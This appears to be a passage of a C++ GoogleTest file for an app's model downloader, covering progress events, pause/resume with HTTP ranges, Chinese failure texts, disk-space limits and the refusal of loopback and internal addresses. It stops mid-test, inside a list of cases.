// Model downloads against a real loopback file server: the event sequences, the meta files on
// disk, pause/resume/cancel, the server's misbehaviours and the names the store refuses.
#include <gtest/gtest.h>
#include <unistd.h>

#include <fstream>
#include <sys/stat.h>
#include <sstream>

#include "fakes/api_base_at.hpp"
#include "fakes/file_server.hpp"
#include "fakes/http_server.hpp"
#include "fakes/test_paths.hpp"
#include "fakes/wait.hpp"
#include "model/catalog.hpp"
#include "util/text.hpp"
#include "support.hpp"

namespace orvanta::model::test {
namespace {

using testing::FileServer;
using testing::ServedFile;
using testing::Gate;

// Runs downloads against a loopback file server and checks them from three sides: the progress
// events, the files left in the models folder and the requests the server logged. A test describes
// the server's behaviour in a ServedFile and serves it, then waits in download() or resume(), or
// uses start() when it must act while the transfer is held at a stall. The .part file and the meta
// record carry state from one run to the next, so resume tests often plant both by hand. Events
// pile up within a test, so some tests note the count before a second run.
constexpr std::uint64_t MiB = 1048576;

// gtest builds a new fixture for each test, so the server's request log and the progress events
// start empty every time.
class DownloadTest : public ModelTest {
 protected:
  // Must stay above api: members are built in declaration order, and api's initialiser asks this
  // server for its address.
  FileServer server;
  // The catalog's addresses are the platform's choice: loopback is reached only at the address
  // of an API base that gives it literally.
  testing::ApiBaseAt api{server.http().base_url() + "/orv"};

  std::vector<DownloadFileArg> one(const std::string& file, const std::string& path, std::string role = "main") {
    return {DownloadFileArg{std::move(role), file, server.url(path)}};
  }
  // Blocks until the download has ended, so it cannot be used where the test must open a gate or
  // pause in between; start() is for that.
  core::AppResult<std::string> download(const std::string& model, std::vector<DownloadFileArg> files) {
    return run(download_model(ctx(), model, std::move(files)));
  }
  // Starts a download on the runtime; the future gives its result.
  std::future<core::AppResult<std::string>> start(const std::string& model, std::vector<DownloadFileArg> files) {
    return start(model, std::move(files), ctx());
  }
  std::future<core::AppResult<std::string>> start(const std::string& model, std::vector<DownloadFileArg> files,
                                                  DownloadContext context) {
    // Shared between this function, which takes the future, and the coroutine, which sets the
    // result after this function has returned.
    auto p = std::make_shared<std::promise<core::AppResult<std::string>>>();
    auto f = p->get_future();
    // The lambda captures nothing and takes all it needs as parameters. Captures would live in the
    // lambda object, a temporary that is gone after this statement, while parameters are kept in
    // the coroutine's own frame until it ends.
    util::spawn_detached(fx.runtime.executor(),
                         [](DownloadContext c, std::string m, std::vector<DownloadFileArg> fl,
                            std::shared_ptr<std::promise<core::AppResult<std::string>>> p) -> util::Task<void> {
                           auto op = download_model(std::move(c), std::move(m), std::move(fl));
                           auto r = co_await std::move(op);
                           p->set_value(std::move(r));
                         }(std::move(context), model, std::move(files), p));
    return f;
  }
  core::AppResult<std::string> resume(const std::string& model) { return run(resume_model_download(ctx(), model)); }
  // The chunk events (stage "downloading"/"resuming" after the first event).
  std::vector<json::json> chunk_events() const {
    auto all = progress();
    std::vector<json::json> out;
    // Index 0 is the opening event, which announces the transfer and is no chunk. The canResume
    // test then drops later events of the same stages that do not offer a resume.
    for (std::size_t i = 1; i < all.size(); ++i) {
      auto s = all[i]["stage"];
      if ((s == "downloading" || s == "resuming") && all[i]["canResume"] == true) out.push_back(all[i]);
    }
    return out;
  }
};

TEST_F(DownloadTest, FreshDownloadWithLengthSendsAtMostOneEventPerPercent) {
  const std::string body = random_bytes(1000003);
  ServedFile served = ServedFile::of(body);
  served.etag = "\"v1\"";
  // 4000 bytes are about 0.4 % of the file, so several pieces fall within one percent and a
  // download that sent an event per piece would exceed the 100 allowed below.
  served.piece = 4000;
  server.serve("/f/m.gguf", served);
  auto r = download("m", one("m.gguf", "/f/m.gguf"));
  ASSERT_TRUE(r.ok()) << r.error().message;
  EXPECT_EQ(r.value(), (models / "m.gguf").native());
  EXPECT_EQ(read_all(models / "m.gguf"), body);
  EXPECT_FALSE(exists("m.gguf.part"));
  EXPECT_FALSE(exists("m.gguf.download.json"));

  auto ev = progress();
  // At the least the opening event, one chunk event and "done".
  ASSERT_GE(ev.size(), 3u);
  // The page gets the keys in the record's order.
  EXPECT_EQ(fx.shell.events_named(kProgressEvent).front().text,
            R"({"modelName":"m","stage":"downloading","percent":0,"downloadedBytes":0,"totalBytes":1000003,)"
            R"("message":"文件 1/1：m.gguf","canResume":false,"updatedAt":)" +
                std::to_string(ev.front()["updatedAt"].get<std::int64_t>()) + "}");
  // updatedAt is copied from the event itself because it is the one value the test cannot know
  // beforehand.
  EXPECT_EQ(ev.front(), json::json::parse(R"({"modelName":"m","stage":"downloading","percent":0,"downloadedBytes":0,
      "totalBytes":1000003,"message":"文件 1/1：m.gguf","canResume":false,"updatedAt":)" +
                                          std::to_string(ev.front()["updatedAt"].get<std::int64_t>()) + "}"));
  auto chunks = chunk_events();
  EXPECT_LE(chunks.size(), 100u);
  // Starting at 0 with a strict comparison means that no chunk event repeats a percentage or
  // reports 0.
  int last = 0;
  for (auto& c : chunks) {
    EXPECT_EQ(c["stage"], "downloading");
    EXPECT_GT(c["percent"].get<int>(), last);
    last = c["percent"].get<int>();
    EXPECT_EQ(c["totalBytes"], 1000003);
  }
  EXPECT_EQ(last, 100);
  EXPECT_EQ(ev.back()["stage"], "done");
  EXPECT_EQ(ev.back()["percent"], 100);
  EXPECT_EQ(ev.back()["downloadedBytes"], 1000003);
  EXPECT_EQ(ev.back()["totalBytes"], 1000003);
  EXPECT_EQ(ev.back()["canResume"], false);

  auto get = server.http().requests_to("GET", "/f/m.gguf");
  ASSERT_EQ(get.size(), 1u);
  // No partial file was there, so the whole file is asked for. The single HEAD below is where the
  // opening event's total came from, before any byte of the body.
  EXPECT_FALSE(get[0].header("Range"));
  EXPECT_EQ(get[0].header("User-Agent"), std::string(kDownloadUserAgent));
  EXPECT_EQ(std::string(kDownloadUserAgent).size(), 117u);
  EXPECT_EQ(server.http().requests_to("HEAD", "/f/m.gguf").size(), 1u);
}

TEST_F(DownloadTest, WithoutAnyLengthEventsComeEvery4MiB) {
  // The size crosses the marks at 4 and 8 MiB but not the one at 12 MiB, so exactly two chunk
  // events are due.
  const std::string body = random_bytes(10 * MiB + 77);
  ServedFile served = ServedFile::of(body);
  // HEAD names no length and a chunked GET has none either, which leaves the total at 0 and the
  // percentage null during the transfer.
  served.head_length = false;
  served.chunked = true;
  served.piece = 100000;
  server.serve("/f/x.gguf", served);
  auto r = download("x", one("x.gguf", "/f/x.gguf"));
  ASSERT_TRUE(r.ok()) << r.error().message;
  EXPECT_EQ(read_all(models / "x.gguf"), body);
  auto chunks = chunk_events();
  ASSERT_EQ(chunks.size(), 2u);
  for (std::size_t i = 0; i < chunks.size(); ++i) {
    EXPECT_TRUE(chunks[i]["percent"].is_null());
    EXPECT_EQ(chunks[i]["totalBytes"], 0);
    const auto done = chunks[i]["downloadedBytes"].get<std::uint64_t>();
    // An event comes with the piece that crosses a mark, so it may overshoot by less than one
    // piece: the 4194304 mark is passed at 4200000 when pieces of 100000 arrive whole.
    EXPECT_GE(done, (i + 1) * 4 * MiB);
    EXPECT_LT(done, (i + 1) * 4 * MiB + 100000);
  }
  auto ev = progress();
  EXPECT_EQ(ev.back()["stage"], "done");
  // Once the body has ended its size is known, so "done" reports it as the total.
  EXPECT_EQ(ev.back()["totalBytes"], body.size());
}

TEST_F(DownloadTest, PauseWhileStalledThenResumeContinuesWithRangeAndIfRange) {
  const std::string body = random_bytes(600000, 2);
  auto gate = std::make_shared<Gate>();
  ServedFile stalled = ServedFile::of(body);
  stalled.etag = "\"e1\"";
  stalled.last_modified = "Mon, 01 Jan 2024 00:00:00 GMT";
  stalled.stall_at = 250000;
  stalled.stall_gate = gate;
  server.serve("/f/p.gguf", stalled);
  auto f = start("p", one("p.gguf", "/f/p.gguf"));
  // Two waits are needed: the first shows that the server has sent everything before the stall,
  // the second that the client has written it to disk. Pausing after the first alone could leave
  // fewer than the 250000 bytes checked below.
  ASSERT_TRUE(server.wait_stalls(1));
  ASSERT_TRUE(wait_file_size(models / "p.gguf.part", 250000));
  ASSERT_TRUE(pause_model_download(fx.state, "p").ok());
  // The transfer is stalled: the pause must end it anyway.
  ASSERT_EQ(f.wait_for(std::chrono::seconds(60)), std::future_status::ready);
  auto r = f.get();
  ASSERT_FALSE(r.ok());
  EXPECT_EQ(r.error().message, "下载已暂停，可点击继续");
  EXPECT_EQ(r.error().kind, core::AppError::Kind::DownloadPaused);
  // Opened only after the download has ended, so it was the pause, and not more data from the
  // server, that ended it.
  gate->open();

  // The entry of the running download must be gone, or the resume further down would be refused as
  // already running.
  EXPECT_TRUE(fx.state.downloads.get().empty());
  auto meta = meta_of("p.gguf");
  ASSERT_TRUE(meta);
  EXPECT_EQ(meta->status, "paused");
  EXPECT_EQ(meta->downloaded_bytes, 250000u);
  EXPECT_EQ(meta->expected_total_bytes, body.size());
  EXPECT_EQ(meta->etag, "\"e1\"");
  EXPECT_EQ(meta->last_modified, "Mon, 01 Jan 2024 00:00:00 GMT");
  EXPECT_EQ(meta->gguf_filename, "p.gguf");
  EXPECT_EQ(meta->target_file, (models / "p.gguf").native());
  EXPECT_EQ(meta->part_file, (models / "p.gguf.part").native());
  EXPECT_EQ(meta->message, "文件 1/1：p.gguf");
  EXPECT_EQ(fs::file_size(models / "p.gguf.part"), 250000u);
  auto paused = progress().back();
  EXPECT_EQ(paused["stage"], "paused");
  // 250000 of 600000 bytes is 41.67 %, rounded down. The state query below reaches the same number
  // from the meta record.
  EXPECT_EQ(paused["percent"], 41);
  EXPECT_EQ(paused["canResume"], true);
  EXPECT_TRUE(paused["message"].is_null());

  // The state query sees the paused download.
  auto st = get_model_download_state(fx.state, std::string("p"));
  ASSERT_TRUE(st.ok());
  ASSERT_EQ(st->items.size(), 1u);
  EXPECT_EQ(st->items[0].stage, "paused");
  EXPECT_TRUE(st->items[0].canResume);
  EXPECT_EQ(st->items[0].percent, 41);

  ServedFile rest = ServedFile::of(body);
  rest.etag = "\"e1\"";
  server.serve("/f/p.gguf", rest);
  // The index of the resumed run's first event, as the events of the paused run stay in the list.
  std::size_t before = progress().size();
  auto r2 = resume("p");
  ASSERT_TRUE(r2.ok()) << r2.error().message;
  EXPECT_EQ(read_all(models / "p.gguf"), body);
  auto get = server.http().requests_to("GET", "/f/p.gguf").back();
  // The range starts at the length of the partial file. If-Range carries the ETag from the meta
  // record, preferred here over the date that was also recorded; by HTTP's rules a server whose
  // file has changed then sends the whole file instead of a tail that would not fit.
  EXPECT_EQ(get.header("Range"), "bytes=250000-");
  EXPECT_EQ(get.header("If-Range"), "\"e1\"");
  auto ev = progress();
  EXPECT_EQ(ev[before]["stage"], "resuming");
  // The opening event of a resume gives the bytes already held but no percentage.
  EXPECT_TRUE(ev[before]["percent"].is_null());
  EXPECT_EQ(ev[before]["downloadedBytes"], 250000);
  EXPECT_TRUE(ev[before]["message"].is_null());
  // The bound i + 1 leaves out the last event, which is "done".
  for (std::size_t i = before + 1; i + 1 < ev.size(); ++i) EXPECT_EQ(ev[i]["stage"], "resuming");
  EXPECT_EQ(ev.back()["stage"], "done");
  EXPECT_FALSE(exists("p.gguf.download.json"));
}

TEST_F(DownloadTest, ARunningDownloadsMetaFollowsItsPercentsOnlyOncePerInterval) {
  // Held at 250,000 of 600,000 bytes (41 %): the page has had every percent up to there, the meta
  // the progress of the last percent at which its interval had passed.
  struct Case {
    std::string name;
    std::chrono::milliseconds interval;
    std::uint64_t meta_at_least, meta_at_most;
  };
  // 41 % of 600000 is 246000, so without an interval the record holds at least that much and at
  // most the 250000 sent. With an hour's interval no later write is due while the test runs, and
  // the record still says 0.
  const std::vector<Case> cases = {
      {"no interval: every percent", std::chrono::milliseconds(0), 246000, 250000},
      {"an hour: where the transfer started", std::chrono::hours(1), 0, 0},
  };
  const std::string body = random_bytes(600000, 9);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case has its own file, which also serves as the model name, so its events and record
    // cannot be mistaken for those of the case before.
    const std::string file = c.interval.count() == 0 ? "often.gguf" : "seldom.gguf";
    auto gate = std::make_shared<Gate>();
    ServedFile served = ServedFile::of(body);
    served.stall_at = 250000;
    served.stall_gate = gate;
    // A piece is less than one percent of the file, so the transfer steps through the percentages
    // one at a time.
    served.piece = 5000;
    server.serve("/f/" + file, served);
    DownloadContext context = ctx();
    context.meta_interval = c.interval;
    auto f = start(file, one(file, "/f/" + file), context);
    // Waits for the page's 41 % event rather than for the stall, because the server can have sent
    // bytes that the client has not yet counted.
    ASSERT_TRUE(testing::wait_until([&] {
      auto ev = progress();
      return !ev.empty() && ev.back()["modelName"] == file && ev.back()["percent"] == 41;
    }));
    auto meta = meta_of(file);
    ASSERT_TRUE(meta);
    EXPECT_EQ(meta->status, "downloading");
    EXPECT_GE(meta->downloaded_bytes, c.meta_at_least);
    EXPECT_LE(meta->downloaded_bytes, c.meta_at_most);
    gate->open();
    ASSERT_EQ(f.wait_for(std::chrono::seconds(60)), std::future_status::ready);
    auto r = f.get();
    ASSERT_TRUE(r.ok()) << r.error().message;
    EXPECT_EQ(read_all(models / file), body);
  }
}

TEST_F(DownloadTest, ResumedGetAnsweredWholeRestartsFromZero) {
  const std::string body = random_bytes(300000, 3);
  // A partial file without a meta record is still worth a resume attempt, which is why the first
  // event says "resuming".
  write_all(models / "r.gguf.part", body.substr(0, 1000));
  ServedFile served = ServedFile::of(body);
  served.range = ServedFile::RangeMode::Ignore;
  server.serve("/f/r.gguf", served);
  auto r = download("r", one("r.gguf", "/f/r.gguf"));
  ASSERT_TRUE(r.ok()) << r.error().message;
  // The answer begins at byte 0, so the old 1000 bytes must be dropped; appending would give
  // 301000 bytes. The chunk events below change to "downloading" for the same reason.
  EXPECT_EQ(read_all(models / "r.gguf"), body);
  auto ev = progress();
  EXPECT_EQ(ev.front()["stage"], "resuming");
  for (auto& c : chunk_events()) EXPECT_EQ(c["stage"], "downloading");
}

TEST_F(DownloadTest, FailuresWriteTheFailureRecord) {
  const std::string body = random_bytes(200000, 4);
  struct Case {
    std::string name;
    std::string part;  // partial file present before
    std::function<void(ServedFile&)> tweak;
    std::string message_prefix;
  };
  // In the cases with a part the answer itself is unusable, so nothing may be written. In the cut
  // cases the body ends at 50000 of 200000 bytes. With a length or chunked framing the GET shows
  // that by itself; for the close-delimited one a closed connection is also the normal end, and
  // only the length from HEAD tells that bytes are missing.
  const std::vector<Case> cases = {
      {"refused-range", "abc", [](ServedFile& s) { s.range = ServedFile::RangeMode::Refuse; }, "下载地址不可用: "},
      {"not-found", "", [](ServedFile& s) { s.get_status = 404; }, "下载地址不可用: "},
      {"server-error", "abc", [](ServedFile& s) { s.get_status = 503; }, "下载地址不可用: "},
      {"no-resume", "abc", [](ServedFile& s) { s.get_status = 204; }, "服务器不支持断点续传，请取消后重新下载"},
      {"wrong-content-range", "abc", [](ServedFile& s) { s.content_range_shift = -3; }, "服务器返回的续传位置不符"},
      {"cut-with-length", "", [](ServedFile& s) { s.close_at = 50000; }, "下载流异常: "},
      {"cut-close-delimited", "", [](ServedFile& s) { s.close_at = 50000; s.get_length = false; }, "下载流异常: "},
      {"cut-chunked", "", [](ServedFile& s) { s.close_at = 50000; s.chunked = true; }, "下载流异常: "},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = c.name + ".gguf";
    // Three bytes already held make the download ask for a range from byte 3. The
    // wrong-content-range case answers with a position shifted by 3 from that.
    if (!c.part.empty()) write_all(models / (file + ".part"), c.part);
    ServedFile served = ServedFile::of(body);
    c.tweak(served);
    server.serve("/f/" + file, served);
    auto r = download(c.name, one(file, "/f/" + file));
    ASSERT_FALSE(r.ok());
    EXPECT_TRUE(util::starts_with(r.error().message, c.message_prefix)) << r.error().message;
    EXPECT_FALSE(exists(file));
    auto meta = meta_of(file);
    ASSERT_TRUE(meta);
    EXPECT_EQ(meta->status, "failed");
    // The caller's error, the saved record and the last event all carry the same text, so a page
    // that asks for the state later shows the same reason.
    EXPECT_EQ(meta->message, r.error().message);
    auto ev = progress().back();
    EXPECT_EQ(ev["stage"], "error");
    EXPECT_EQ(ev["message"], r.error().message);
    EXPECT_EQ(ev["canResume"], false);
    // Never an old prefix with bytes from elsewhere.
    if (!c.part.empty()) {
      EXPECT_EQ(read_all(models / (file + ".part")), c.part);
    }
    // A failure must also clear the entry of the running download; otherwise a second try would be
    // refused as already running.
    EXPECT_TRUE(fx.state.downloads.get().empty());
  }
  // A failed file reads as "error" in the state query, without resume.
  auto st = get_model_download_state(fx.state, std::string("not-found"));
  ASSERT_TRUE(st.ok());
  ASSERT_EQ(st->items.size(), 1u);
  EXPECT_EQ(st->items[0].stage, "error");
  EXPECT_FALSE(st->items[0].canResume);
}

// What the page shows for a failed file: Chinese words for the reason, never the (signed)
// address or the HTTP client's English.
TEST_F(DownloadTest, FailureTextsSayWhyInChineseWithoutTheAddress) {
  const std::string body = random_bytes(100000, 6);
  struct Case {
    std::string name;
    std::function<void(ServedFile&)> tweak;
    bool unreachable;  // the address names a port nothing listens on
    std::string want;
  };
  const std::vector<Case> cases = {
      {"gone", [](ServedFile& s) { s.get_status = 404; }, false, "下载地址不可用: 服务器返回 404（文件不存在）"},
      {"expired", [](ServedFile& s) { s.get_status = 403; }, false,
       "下载地址不可用: 服务器返回 403（无权下载，下载链接可能已过期）"},
      {"busy", [](ServedFile& s) { s.get_status = 503; }, false,
       "下载地址不可用: 服务器返回 503（服务器暂时不可用，请稍后重试）"},
      {"cut", [](ServedFile& s) { s.close_at = 50000; }, false, "下载流异常: 连接中断"},
      {"refused", [](ServedFile&) {}, true, "下载失败: 无法连接服务器"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = c.name + ".gguf";
    ServedFile served = ServedFile::of(body);
    c.tweak(served);
    server.serve("/f/" + file, served);
    // The query part takes the place of a signed link's signature. Since the message is compared
    // whole below, any piece of the address in it fails the case.
    const std::string url = c.unreachable ? "http://127.0.0.1:1/f/" + file + "?sig=secret"
                                          : server.url("/f/" + file + "?sig=secret");
    // An API base at the port nothing listens on lets the connection be tried.
    std::optional<testing::ApiBaseAt> unreachable_base;
    // Without this base the loopback address would be refused as an inward one, with another text,
    // before any connection was tried.
    if (c.unreachable) unreachable_base.emplace("http://127.0.0.1:1/orv");
    auto r = download(c.name, {DownloadFileArg{"main", file, url}});
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().message, c.want);
    EXPECT_EQ(progress().back()["message"], c.want);
  }
}

// The catalog's address is the platform's choice: a service of this machine's other than the
// API base's own address and port is never asked, and nothing of it is written.
TEST_F(DownloadTest, AnInwardAddressOtherThanTheApiBasesIsRefused) {
  testing::HttpServer local;  // a service of the user's on another loopback port
  local.route("GET", "/in.gguf", testing::Response::text(200, "LOCAL-SECRET"));
  local.route("HEAD", "/in.gguf", testing::Response::text(200, ""));
  auto r = download("in", {DownloadFileArg{"main", "in.gguf", local.url("/in.gguf")}});
  ASSERT_FALSE(r.ok());
  const std::string want = "下载失败: 媒体地址指向本机或内网，已拒绝";
  EXPECT_EQ(r.error().message, want);
  EXPECT_EQ(progress().back()["message"], want);
  // Not even a connection is opened, so the address is judged before connecting and not merely
  // before the request is sent.
  EXPECT_EQ(local.connection_count(), 0u);
  EXPECT_FALSE(exists("in.gguf"));
  // The download may have created its .part file before the refusal. Missing and empty are both
  // accepted; what matters is that none of the local service's bytes are in it.
  const std::string part = read_all(models / "in.gguf.part");
  EXPECT_TRUE(part.empty() || part == "<missing>") << part;
}

// The client keeps connections to its engines open (their health checks) in the shared client's
// pool, which downloads use too: a catalog address at an engine's port, or a redirect of the
// platform's there, is refused all the same, and the engine is asked nothing more.
TEST_F(DownloadTest, AnEnginesPooledConnectionIsNotReused) {
  testing::HttpServer engine;
  engine.route("GET", "/health", testing::Response::text(200, "{\"status\":\"ok\"}"));
  engine.route("HEAD", "/health", testing::Response::text(200, ""));
  // Both methods are redirected because a download sends HEAD before GET, and either one could be
  // led to the engine.
  for (const char* method : {"GET", "HEAD"})
    server.http().route(method, "/go/e.gguf", testing::Response::redirect(302, engine.url("/health")));
  // Goes through the same shared client as the downloads, so that an open connection to the engine
  // is waiting in its pool when they start.
  auto check = util::HttpClient::shared().send(util::HttpRequest{.url = engine.url("/health"), .no_proxy = true});
  auto health = run(std::move(check));
  ASSERT_TRUE(health.ok()) << health.error().message;
  // The first address names the engine itself. The second names the permitted server, so only a
  // check that is repeated for the redirect's target can refuse it.
  const std::pair<std::string, std::string> tries[] = {{"direct", engine.url("/health")},
                                                       {"redirected", server.url("/go/e.gguf")}};
  for (const auto& [model, url] : tries) {
    auto r = download(model, {DownloadFileArg{"main", model + ".gguf", url}});
    ASSERT_FALSE(r.ok()) << url;
    EXPECT_EQ(r.error().message, "下载失败: 媒体地址指向本机或内网，已拒绝") << url;
    EXPECT_FALSE(exists(model + ".gguf")) << url;
  }
  // Both counts are those of the health check alone: the pooled connection was not used again and
  // no new one was made.
  EXPECT_EQ(engine.request_count(), 1u);
  EXPECT_EQ(engine.connection_count(), 1u);
}

// A body stops at the length HEAD declared when the GET declares none, and at the cap when
// nothing declares one; what went past is not kept for a resume.
TEST_F(DownloadTest, ABodyPastItsDeclaredSizeOrTheCapIsRefused) {
  const std::string body = random_bytes(300000, 9);
  struct Case {
    std::string name;
    std::optional<std::uint64_t> head_size;  // nullopt: HEAD names no length
    std::uint64_t cap;
    std::string want;  // empty: the file is taken
  };
  // In the first case the cap is twice the body, so only HEAD's 100000 can stop the transfer. The
  // limit itself is allowed: a body of 300000 bytes under a cap of 300000 is taken.
  const std::vector<Case> cases = {
      {"past the length HEAD declared", 100000, body.size() * 2,
       "下载流异常: 文件超出应有的大小（应为 100000 字节），请重新下载"},
      {"past the cap", std::nullopt, 100000, "下载流异常: 文件超过 100000 字节上限"},
      {"at the cap", std::nullopt, body.size(), ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The case's position in the vector, found from its address, gives a distinct model name; the
    // descriptive names hold spaces and would make awkward file names.
    const std::string model = "s" + std::to_string(&c - cases.data()), file = model + ".gguf";
    ServedFile served = ServedFile::of(body);
    served.head_length = c.head_size.has_value();
    served.head_size = c.head_size;
    // The GET must declare no length, since the limits tested here apply when it does not.
    served.get_length = false;
    served.chunked = true;
    served.piece = 10000;
    server.serve("/f/" + file, served);
    DownloadContext dc = ctx();
    dc.undeclared_cap = c.cap;
    auto r = run(download_model(dc, model, {DownloadFileArg{"main", file, server.url("/f/" + file)}}));
    if (c.want.empty()) {
      ASSERT_TRUE(r.ok()) << r.error().message;
      EXPECT_EQ(read_all(models / file), body);
      continue;
    }
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().message, c.want);
    EXPECT_FALSE(exists(file));
    EXPECT_EQ(read_all(models / (file + ".part")).size(), 0u);  // its bytes are not printed
  }
}

// The catalog's sizes of a model's files, as a reading of the catalog keeps them.
void declare_sizes(const core::AppHandle& app, const std::string& model,
                   const std::vector<std::pair<std::string, std::uint64_t>>& files) {
  // With an empty list the model is remembered without file sizes, which leaves HEAD as the only
  // source of a length.
  RemoteModelCatalogItem item;
  item.modelName = model;
  for (const auto& [name, size] : files) item.files.push_back(RemoteModelFile{"main", name, "", size});
  remember_catalog_file_sizes(app, {item});
}

// Before the first byte, what the file (HEAD's length, else the catalog's) and every later file
// of the model still need is held against the disk's free space above the floor: the space
// itself is taken, one byte less refuses with a text naming both, and a model refused whole
// fetches nothing, not even a HEAD.
TEST_F(DownloadTest, ADownloadTheDiskCannotHoldIsRefusedBeforeItsFirstByte) {
  constexpr std::uint64_t kFloor = util::kDiskFloorBytes;
  const std::string body = random_bytes(3 * MiB, 5);
  struct Case {
    std::string name;
    bool head_length;
    std::vector<std::pair<std::string, std::uint64_t>> catalog;  // the catalog's file sizes
    int files;
    std::uint64_t free;
    std::string want;  // empty: every file is taken
    bool asked_head;   // whether anything was fetched before the refusal
  };
  // Free space is given as the floor plus a remainder, and the texts round that remainder down: 3
  // MiB less one byte reads as 2 MB, 66 GiB less the floor as 65.0 GB. Where the catalog has the
  // sizes, the refusal comes before any request; where it has none, one HEAD is needed to learn
  // the length.
  const std::vector<Case> cases = {
      {"HEAD's length, exactly the space", true, {}, 1, kFloor + 3 * MiB, "", true},  // at bound: files[].downloadUrl
      {"HEAD's length, one byte less", true, {}, 1, kFloor + 3 * MiB - 1,  // one past: files[].downloadUrl
       "磁盘空间不足：m1-0.gguf 还需 3 MB，磁盘在保留 1.0 GB 之外仅剩 2 MB，未开始下载", true},
      {"the catalog's 1 TiB where HEAD names none, 66 GiB free", false, {{"m2-0.gguf", 1ull << 40}}, 1, 66ull << 30,
       "磁盘空间不足：模型 m2 还需 1024.0 GB，磁盘在保留 1.0 GB 之外仅剩 65.0 GB，未开始下载", false},
      {"two files, exactly the space", false, {{"m3-0.gguf", 3 * MiB}, {"m3-1.gguf", 3 * MiB}}, 2, kFloor + 6 * MiB,
       "", true},
      {"two files, one byte less", false, {{"m4-0.gguf", 3 * MiB}, {"m4-1.gguf", 3 * MiB}}, 2, kFloor + 6 * MiB - 1,
       "磁盘空间不足：模型 m4 还需 6 MB，磁盘在保留 1.0 GB 之外仅剩 5 MB，未开始下载", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The catalog entries and the expected texts above spell out these names, m1-0.gguf for
    // instance, so a case that is moved or inserted needs its names changed too.
    const std::string model = "m" + std::to_string(&c - cases.data());
    declare_sizes(app, model, c.catalog);
    std::vector<DownloadFileArg> files;
    for (int i = 0; i < c.files; ++i) {
      const std::string file = model + "-" + std::to_string(i) + ".gguf";
      ServedFile served = ServedFile::of(body);
      served.head_length = c.head_length;
      server.serve("/f/" + file, served);
      files.push_back(DownloadFileArg{"main", file, server.url("/f/" + file)});
    }
    DownloadContext dc = ctx();
    // The free space shrinks by what the file being written holds.
    dc.free_bytes = [&c](int fd, const fs::path&) -> std::optional<std::uint64_t> {
      struct stat st {};
      const std::uint64_t now = fd >= 0 && ::fstat(fd, &st) == 0 ? static_cast<std::uint64_t>(st.st_size) : 0;
      return c.free - now;
    };
    auto r = run(download_model(dc, model, files));
    if (c.want.empty()) {
      ASSERT_TRUE(r.ok()) << r.error().message;
      for (const auto& f : files) EXPECT_EQ(read_all(models / f.filename), body);
      continue;
    }
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().message, c.want);
    // Refused means that no body was requested. A HEAD is allowed only in the case that could not
    // know the length otherwise.
    EXPECT_EQ(server.http().requests_to("GET", "/f/" + files[0].filename).size(), 0u);
    EXPECT_EQ(server.http().requests_to("HEAD", "/f/" + files[0].filename).size(), c.asked_head ? 1u : 0u);
    EXPECT_FALSE(exists(files[0].filename));
  }
}

// The free space is read again as the file comes: a disk that something else fills while the
// download runs stops it before the floor, and the partial file stays for a resume.
TEST_F(DownloadTest, ADiskFillingUpWhileTheFileComesStopsTheDownload) {
  const std::string body = random_bytes(4 * MiB, 6);
  ServedFile served = ServedFile::of(body);
  served.piece = 65536;
  server.serve("/f/g.gguf", served);
  DownloadContext dc = ctx();
  // Another writer takes as much again as the download writes.
  dc.free_bytes = [](int fd, const fs::path&) -> std::optional<std::uint64_t> {
    struct stat st {};
    const std::uint64_t now = fd >= 0 && ::fstat(fd, &st) == 0 ? static_cast<std::uint64_t>(st.st_size) : 0;
    // With n bytes written, 5 MiB - 2n is left above the floor while 4 MiB - n is still needed. At
    // n = 1 MiB both are 3 MiB and the file still fits; past that it no longer does.
    return util::kDiskFloorBytes + 5 * MiB - 2 * now;
  };
  auto r = run(download_model(dc, "g", one("g.gguf", "/f/g.gguf")));
  ASSERT_FALSE(r.ok());
  // The text is checked in parts because the amounts in it depend on how far the file had come
  // when the space was read.
  EXPECT_EQ(r.error().message.rfind("磁盘空间不足：g.gguf 还需 ", 0), 0u) << r.error().message;
  EXPECT_NE(r.error().message.find("磁盘在保留 1.0 GB 之外仅剩 "), std::string::npos) << r.error().message;
  EXPECT_TRUE(util::ends_with(r.error().message, "，已停止下载")) << r.error().message;
  EXPECT_FALSE(exists("g.gguf"));
  const auto kept = fs::file_size(models / "g.gguf.part");
  // The shortage begins just past 1 MiB. The upper bound is loose, as the space need not be read
  // after every piece, but it proves that the transfer stopped short of the whole 4 MiB.
  EXPECT_GE(kept, MiB);
  EXPECT_LT(kept, 3 * MiB);
  auto meta = meta_of("g.gguf");
  ASSERT_TRUE(meta);
  EXPECT_EQ(meta->status, "failed");
  EXPECT_EQ(meta->message, r.error().message);
}

TEST_F(DownloadTest, CompletePartialFileAnswered416IsFinished) {
  const std::string body = random_bytes(150000, 5);
  // The partial file already holds all 150000 bytes, so a range from 150000 has nothing to send
  // and HTTP answers it with 416. Here that means finished; in the refused-range case above, with
  // 3 of 200000 bytes held, a refused range is a failure.
  write_all(models / "c.gguf.part", body);
  server.serve("/f/c.gguf", ServedFile::of(body));
  auto r = download("c", one("c.gguf", "/f/c.gguf"));
  ASSERT_TRUE(r.ok()) << r.error().message;
  EXPECT_EQ(read_all(models / "c.gguf"), body);
  EXPECT_FALSE(exists("c.gguf.download.json"));
}

TEST_F(DownloadTest, ChangedFileOnServerRestartsInsteadOfAppending) {
  const std::string v1 = random_bytes(400000, 6), v2 = random_bytes(420000, 7);
  write_all(models / "e.gguf.part", v1.substr(0, 100000));
  ModelDownloadMeta m;
  m.model_name = "e";
  m.gguf_filename = "e.gguf";
  m.download_url = server.url("/f/e.gguf");
  m.target_file = (models / "e.gguf").native();
  m.part_file = (models / "e.gguf.part").native();
  m.expected_total_bytes = v1.size();
  m.downloaded_bytes = 100000;
  // This stored ETag is what ties the 100000 bytes on disk to the first version; the server only
  // has "v2" by the time of the resume.
  m.etag = "\"v1\"";
  m.status = "paused";
  ASSERT_TRUE(write_meta(models / "e.gguf.download.json", m).ok());

  struct Case {
    std::string name;
    std::function<void(ServedFile&)> tweak;
  };
  const std::vector<Case> cases = {
